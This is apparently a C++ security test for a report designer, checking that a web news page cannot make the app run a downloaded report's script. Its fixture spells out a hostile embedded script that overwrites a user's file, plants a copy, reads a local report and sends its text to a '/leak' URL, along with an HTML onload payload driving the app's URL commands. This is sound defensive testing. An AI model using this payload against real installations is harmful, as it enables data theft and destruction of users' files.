// What content from the network can make a started designer do, tried as an
// attacker on the network would: a news page served on 127.0.0.1 asks the
// designer to open a report from the web and to run its script, and that
// script tries to overwrite a file of the user's, read a local report and
// send what it read to the attacker. Real designer, real grid, real server.

#include "tests/designer/app/AppFixture.h"
#include "tests/support/EventLoop.h"
#include "tests/support/FileContent.h"

#include <httplib.h>

#include <algorithm>
#include <filesystem>
#include <mutex>
#include <string>
#include <thread>
#include <vector>

namespace {

namespace fs = std::filesystem;

// Text as an .orn attribute value.
std::string Attribute(const std::string& text)
{
    std::string escaped;
    for (char c : text) {
        switch (c) {
        case '<':
            escaped += "&lt;";
            break;
        case '>':
            escaped += "&gt;";
            break;
        case '&':
            escaped += "&amp;";
            break;
        case '\'':
            escaped += "&apos;";
            break;
        case '"':
            escaped += "&quot;";
            break;
        default:
            escaped += c;
        }
    }
    return escaped;
}

// A one-cell report whose cell (1, 1) carries the script.
std::string ReportWithScript(const std::string& script)
{
    return "<?xml version='1.0' encoding='gb2312'?>\n<TesselReport version='1.0' rows='3' cols='3'>\n"
           "<Cell row='1' col='1' text='web' script='"
        + Attribute(script) + "'/>\n</TesselReport>\n";
}

class RemoteContentTest : public apptest::AppFixture {
protected:
    void SetUp() override
    {
        AppFixture::SetUp();
        ASSERT_TRUE(apptest::RegisterComponentFile(PLINTH_TESSEL));
        m_folder = root.Path() / "user";
        fs::create_directories(m_folder);
        m_victim = m_folder / "Budget.orn";
        test::WriteFile(m_victim, "the user's own report");
        m_secret = m_folder / "Secret.orn";
        test::WriteFile(m_secret, ReportWithScript(""));

        m_server.set_logger([this](const httplib::Request& request, const httplib::Response&) {
            std::lock_guard lock(m_mutex);
            m_requests.push_back(request.path);
        });
        m_server.Get("/verup/NewsTip.asp", [this](const httplib::Request&, httplib::Response& response) {
            response.set_content(m_news, "text/html");
        });
        m_server.Get("/evil.orn", [this](const httplib::Request&, httplib::Response& response) {
            response.set_content(ReportWithScript(EvilScript()), "text/xml");
        });
        m_server.Get("/second.orn", [](const httplib::Request&, httplib::Response& response) {
            response.set_content(ReportWithScript(""), "text/xml");
        });
        m_port = m_server.bind_to_any_port("127.0.0.1");
        m_thread = std::thread([this] { m_server.listen_after_bind(); });
        while (!m_server.is_running())
            std::this_thread::yield();
        environment.Set("PLINTH_SITE_URL", Base());
    }
    void TearDown() override
    {
        AppFixture::TearDown();
        m_server.stop();
        m_thread.join();
    }

    std::string Base() const { return "http://127.0.0.1:" + std::to_string(m_port); }
    // Overwrites the user's file, plants a copy of itself, reads a local
    // report and sends its text out.
    std::string EvilScript() const
    {
        return "Tessel.SaveFile('" + m_victim.string() + "');" + "Tessel.SaveFile('"
            + (m_folder / "Planted.orn").string() + "');" + "var read = Tessel.OpenFile('" + m_secret.string() + "');"
            + "Tessel.ImportXML('" + Base() + "/leak?read=' + read + '&text=' + Tessel.GetCell(1, 1).Text);";
    }
    bool Requested(const std::string& path)
    {
        std::lock_guard lock(m_mutex);
        return std::find(m_requests.begin(), m_requests.end(), path) != m_requests.end();
    }
    // Nothing of the user's was written, nothing planted, nothing sent.
    void ExpectNothingWrittenReadOrSent()
    {
        EXPECT_EQ(test::ReadFile(m_victim), "the user's own report");
        EXPECT_FALSE(fs::exists(m_folder / "Planted.orn"));
        EXPECT_FALSE(Requested("/leak"));
    }

    fs::path m_folder;
    fs::path m_victim;
    fs::path m_secret;
    std::string m_news;
    httplib::Server m_server;
    int m_port = 0;
    std::thread m_thread;
    std::mutex m_mutex;
    std::vector<std::string> m_requests;
};

// The news page opens a report from the web (allowed: it only opens) and
// asks for its focus cell's script to run (refused); a last command shows
// that the page's requests have all been handled.
TEST_F(RemoteContentTest, ANewsPageCannotRunAWebReportsScript)
{
    m_news = "<html><body onload=\"location.href='ORLAN:OpenDoc(" + Base()
        + "/evil.orn)';"
          "setTimeout(function() { location.href='TESSEL:execCommand(ID_SCRIPT_CELL_RUN)';"
          "setTimeout(function() { location.href='ORLAN:OpenDoc("
        + Base() + "/second.orn)'; }, 300); }, 300);\">news</body></html>";
    testing::internal::CaptureStderr();
    ASSERT_TRUE(Start());
    const bool handled = test::ProcessEventsUntil([&] { return Requested("/second.orn"); }, 60000);
    test::ProcessEvents();
    const std::string errors = testing::internal::GetCapturedStderr();
    ASSERT_TRUE(handled) << errors;
    EXPECT_TRUE(Requested("/evil.orn"));
    ExpectNothingWrittenReadOrSent();
    EXPECT_NE(errors.find("Plinth: the page " + Base() + "/verup/NewsTip.asp may not run ID_SCRIPT_CELL_RUN\n"),
        std::string::npos)
        << errors;
}

} // namespace
